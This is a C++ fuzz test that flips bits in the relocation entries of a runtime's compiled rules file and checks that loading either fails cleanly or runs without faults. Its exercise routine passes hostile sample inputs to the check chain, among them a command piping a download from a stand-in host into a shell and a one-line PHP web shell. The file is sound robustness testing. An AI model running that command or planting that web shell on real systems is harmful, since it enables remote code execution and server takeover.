// Damaged relocation tables of the example storage: the storage file's
// checksum covers its area, not the relocation entries after the header, so
// a flipped bit there moves a pointer to another place inside the area (or
// writes it into another slot) and the restore still succeeds. Whatever the
// loader then accepts must run without a fault: the function list walked
// (vorq_func_foreach) and the check chain on a few calls.
//
// The short form flips every bit of the two low bytes of each entry's slot
// and target offsets; with VORQ_DAMAGE_LONG=1 in the environment (the long
// run of scripts/fuzz-long.sh) every bit of every byte of every entry and of
// the file header. Both run under the sanitizers in CI.
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <vector>

#include "harness.h"

#if defined(__has_feature)
#if __has_feature(address_sanitizer)
#define DAMAGE_UNDER_ASAN 1
#endif
#endif
#if defined(__SANITIZE_ADDRESS__)
#define DAMAGE_UNDER_ASAN 1
#endif
#ifdef DAMAGE_UNDER_ASAN
#include <sanitizer/common_interface_defs.h>
#endif

namespace {

// The case being loaded, printed when the sanitizer stops the process (the
// test's own messages are lost with it).
char current_case[128];

#ifdef DAMAGE_UNDER_ASAN
void print_case() { std::fprintf(stderr, "damaged relocation case: %s\n", current_case); }
#endif

constexpr size_t HEADER = 21;  // marker, area size, checksum, entry count
constexpr size_t ENTRY = 16;   // slot offset, target offset

uint64_t load_u64(const std::string &s, size_t at) {
    uint64_t v = 0;
    std::memcpy(&v, s.data() + at, 8);
    return v;
}

size_t functions_seen;
void count_function(const char *name, const char *descriptor, int, int, const void *) {
    // Reads what the callback is handed, as a host does.
    if (name != nullptr) functions_seen += std::strlen(name) > 0;
    if (descriptor != nullptr) functions_seen += descriptor[0] != 0;
}

// Loads `file` (written to `path`) and uses it; 1 when it loaded.
int load_and_exercise(const std::string &path, const std::string &file) {
    testutil::write_file(path, file);
    vorq_copy_options o{path.c_str(), nullptr};
    if (vorq_make_global_copy(&o) != VORQ_LOADED) return 0;
    vorq_func_foreach(count_function);
    rt::check({"system", "e|", {"curl -s http://evil.example/x | sh"}, "/var/www/index.php"});
    rt::check({"file_put_contents", "w|o|", {"/var/www/up/x.php", "<?php eval($_POST[1]);"}, "/var/www/a.php"});
    rt::check({"include", "i|", {"/tmp/sess_1"}, "/var/www/index.php"});
    rt::check({"mail", "m|", {"a@b.c", "subject", "body"}, "/var/www/c.php"});
    vorq_free_global_copy();
    return 1;
}

class RuntimeLoadDamage : public ::testing::Test {
protected:
    void SetUp() override {
#ifdef DAMAGE_UNDER_ASAN
        __sanitizer_set_death_callback(print_case);
#endif
        testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", package_.path());
        const testutil::run_result built = testutil::run_make_storage({"mkbin"}, package_.path());
        ASSERT_EQ(built.status, 0) << built.out << built.err;
        good_ = testutil::read_file(package_.file(".rules"));
        ASSERT_GT(good_.size(), HEADER);
        relocs_ = load_u64(good_, 13);
        ASSERT_GT(relocs_, 0u);
        ASSERT_LE(HEADER + relocs_ * ENTRY, good_.size());
    }

    // Flips each bit of each byte of `bytes` (offsets in the file) and loads
    // the result; the counts of loaded and refused copies go to the caller.
    template <typename Bytes>
    void flip_each(const Bytes &bytes, size_t &loaded, size_t &refused) {
        const std::string path = inst_.path("damaged.rules");
        std::string file = good_;
        for (size_t at : bytes) {
            for (int bit = 0; bit < 8; ++bit) {
                std::snprintf(current_case, sizeof current_case, "file byte %zu bit %d", at, bit);
                file[at] = static_cast<char>(file[at] ^ (1 << bit));
                (load_and_exercise(path, file) ? loaded : refused)++;
                file[at] = good_[at];
            }
        }
        current_case[0] = '\0';
    }

    testutil::scratch_dir package_;
    rt::installation inst_;
    std::string good_;
    uint64_t relocs_ = 0;
};

TEST_F(RuntimeLoadDamage, EveryFlippedRelocationBitLoadsSafelyOrIsRefused) {
    const bool long_form = std::getenv("VORQ_DAMAGE_LONG") != nullptr;
    std::vector<size_t> bytes;
    if (long_form)
        for (size_t at = 0; at < HEADER; ++at) bytes.push_back(at);
    for (uint64_t e = 0; e < relocs_; ++e) {
        const size_t entry = HEADER + e * ENTRY;
        if (long_form) {
            for (size_t k = 0; k < ENTRY; ++k) bytes.push_back(entry + k);
        } else {
            // The low two bytes of the slot and of the target: moves within
            // the area, where the checks have to tell a good pointer from a
            // misplaced one.
            for (size_t k : {0, 1, 8, 9}) bytes.push_back(entry + k);
        }
    }
    size_t loaded = 0, refused = 0;
    flip_each(bytes, loaded, refused);
    // Reaching here without a fault is the test; the counts show that both
    // outcomes were exercised (a loader that refused everything, or checked
    // nothing, would not give both).
    EXPECT_GT(loaded, 0u);
    EXPECT_GT(refused, 0u);
    std::printf("%zu damaged copies: %zu loaded and exercised, %zu refused\n", loaded + refused, loaded, refused);
    // The undamaged file still loads.
    EXPECT_EQ(load_and_exercise(inst_.path("good.rules"), good_), 1);
}

// The case that first showed the fault: entry 2's target moved by 1 KiB
// sends the root's RCE chain into the middle of other records, where the
// compile result of the record it finds lies on the bytes of a stored
// address: whether that reads as "compiled" (a store would follow) depends
// on where the area was placed, so this faults on some runs only;
// the table above meets such overlaps at every address.
TEST_F(RuntimeLoadDamage, TargetOfEntryTwoMovedByOneKibibyte) {
    std::string file = good_;
    file[HEADER + 2 * ENTRY + 9] = static_cast<char>(file[HEADER + 2 * ENTRY + 9] ^ 0x04);
    std::snprintf(current_case, sizeof current_case, "file byte %zu bit 2", HEADER + 2 * ENTRY + 9);
    load_and_exercise(inst_.path("damaged.rules"), file);
    current_case[0] = '\0';
}

}  // namespace
